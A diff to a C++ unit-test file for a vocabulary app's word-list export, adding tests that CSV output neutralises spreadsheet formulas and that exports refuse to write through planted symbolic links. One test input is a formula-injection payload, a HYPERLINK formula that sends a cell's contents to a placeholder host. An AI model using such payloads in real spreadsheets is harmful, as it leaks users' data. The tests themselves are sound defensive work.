@@ -1,8 +1,11 @@
 #include "learner/WordListExport.h"
+#include "platform/ReplacedFile.h"
 #include "storage/HanCharacterTable.h"
 #include "support/DictionaryTest.h"
 
 #include <QDir>
+#include <QFile>
+#include <QFileInfo>
 #include <QTemporaryDir>
 
 using namespace tessaly;
@@ -129,8 +132,68 @@ TEST_P(WordListExportTest, ExportThenImportRoundTrips)
     exportCsv(notes, csv);
     exportAnki(notes, out.filePath(QStringLiteral("anki")));
     EXPECT_TRUE(test::readFile(csv).startsWith("character,reading,meaning,examples,definition,note,sound\r\n"));
-    for (const QString& path : {csv, out.filePath(QStringLiteral("anki/notes.txt"))})
-        EXPECT_EQ(readWordListFile(path), items) << path.toStdString();
+    for (const QString& path : {csv, out.filePath(QStringLiteral("anki/notes.txt"))}) {
+        std::vector<WordListItem> read;
+        for (const WordListFileRow& row : readWordListFile(path))
+            read.push_back({row.fields.value(0), row.fields.value(1), row.fields.value(5)});
+        EXPECT_EQ(read, items) << path.toStdString();
+    }
+}
+
+// A text an editor wrote as a formula is a text in the spreadsheet: the CSV
+// guards it with an apostrophe, the notes file keeps it as it is, and both
+// read back as written.
+TEST_P(WordListExportTest, FormulaTextsAreGuardedInCsvOnly)
+{
+    const QString formula = QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1,\"click\")");
+    test::addEntry(*db, s(u"香"), QStringLiteral("hoeng1"), 1, formula, QStringLiteral("@SUM(A1:A9)"));
+    const std::vector<WordListItem> items{{s(u"香"), QStringLiteral("hoeng1"), QStringLiteral("-1+1")},
+                                          {s(u"行"), QStringLiteral("hang4"), QStringLiteral("+86 'quoted'")}};
+    const std::vector<ExportedNote> notes = notesOf(*db, items);
+    const QString csv = out.filePath(QStringLiteral("list.csv"));
+    exportCsv(notes, csv);
+    exportAnki(notes, out.filePath(QStringLiteral("anki")));
+
+    const QStringList lines = QString::fromUtf8(test::readFile(csv)).split(QStringLiteral("\r\n"));
+    ASSERT_GE(lines.size(), 3);
+    EXPECT_EQ(lines[1], s(u"香,hoeng1,\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1,\"\"click\"\")\",'@SUM(A1:A9),,'-1+1,"));
+    EXPECT_EQ(lines[2], s(u"行,hang4,走,行人,go; walk,'+86 'quoted',[sound:tessaly-hang4.wav]"));
+    const QString anki = QString::fromUtf8(test::readFile(out.filePath(QStringLiteral("anki/notes.txt"))));
+    EXPECT_TRUE(anki.contains(s(u"香\thoeng1\t\"=HYPERLINK(\"\"http://example.invalid/?\"\"&A1,\"\"click\"\")\"\t@SUM(A1:A9)\t\t-1+1\t")))
+        << anki.toStdString();
+
+    for (const QString& path : {csv, out.filePath(QStringLiteral("anki/notes.txt"))}) {
+        const std::vector<WordListFileRow> rows = readWordListFile(path);
+        ASSERT_EQ(rows.size(), 2u);
+        EXPECT_EQ(rows[0].fields.mid(2, 4), (QStringList{formula, QStringLiteral("@SUM(A1:A9)"), QString(), QStringLiteral("-1+1")}));
+        EXPECT_EQ(rows[1].fields.value(5), QStringLiteral("+86 'quoted'"));
+    }
+}
+
+// A link planted in the export folder is refused before anything is written,
+// and the file it points at, outside the folder, is never touched.
+TEST_P(WordListExportTest, ExportsNeverWriteThroughALink)
+{
+    const std::vector<ExportedNote> notes = notesOf(*db, {{s(u"行"), QStringLiteral("hang4"), QStringLiteral("n")}});
+    QTemporaryDir elsewhere;
+    const QString victim = elsewhere.filePath(QStringLiteral("victim.txt"));
+    test::writeFile(victim, "keep me");
+    const QString folder = out.filePath(QStringLiteral("anki"));
+    ASSERT_TRUE(QDir().mkpath(folder));
+    for (const QString& name : {QStringLiteral("notes.txt"), QStringLiteral("tessaly-hang4.wav")}) {
+        const QString link = QDir(folder).filePath(name);
+        ASSERT_TRUE(QFile::link(victim, link));
+        EXPECT_THROW(exportAnki(notes, folder), FileWriteError) << name.toStdString();
+        EXPECT_EQ(test::readFile(victim), "keep me");
+        EXPECT_EQ(QDir(folder).entryList(QDir::Files | QDir::System), QStringList{name});
+        EXPECT_TRUE(QFileInfo(link).isSymLink());
+        ASSERT_TRUE(QFile::remove(link));
+    }
+    const QString csv = out.filePath(QStringLiteral("list.csv"));
+    ASSERT_TRUE(QFile::link(victim, csv));
+    EXPECT_THROW(exportCsv(notes, csv), FileWriteError);
+    EXPECT_EQ(test::readFile(victim), "keep me");
+    EXPECT_TRUE(QFileInfo(csv).isSymLink());
 }
 
 TEST_P(WordListExportTest, RecordingNamesNeverCollide)
@@ -158,7 +221,7 @@ TEST_P(WordListExportTest, UnreadableFilesSayWhy)
 {
     EXPECT_THROW(readWordListFile(out.filePath(QStringLiteral("missing.csv"))), WordListFileError);
     EXPECT_THROW(readWordListFile(out.path()), WordListFileError);
-    EXPECT_THROW(exportCsv({}, out.filePath(QStringLiteral("no/such/folder/x.csv"))), WordListFileError);
+    EXPECT_THROW(exportCsv({}, out.filePath(QStringLiteral("no/such/folder/x.csv"))), FileWriteError);
 }
 
 INSTANTIATE_TEST_SUITE_P(BothDatabases, WordListExportTest, TESSALY_BOTH_DATABASES, test::kindName);
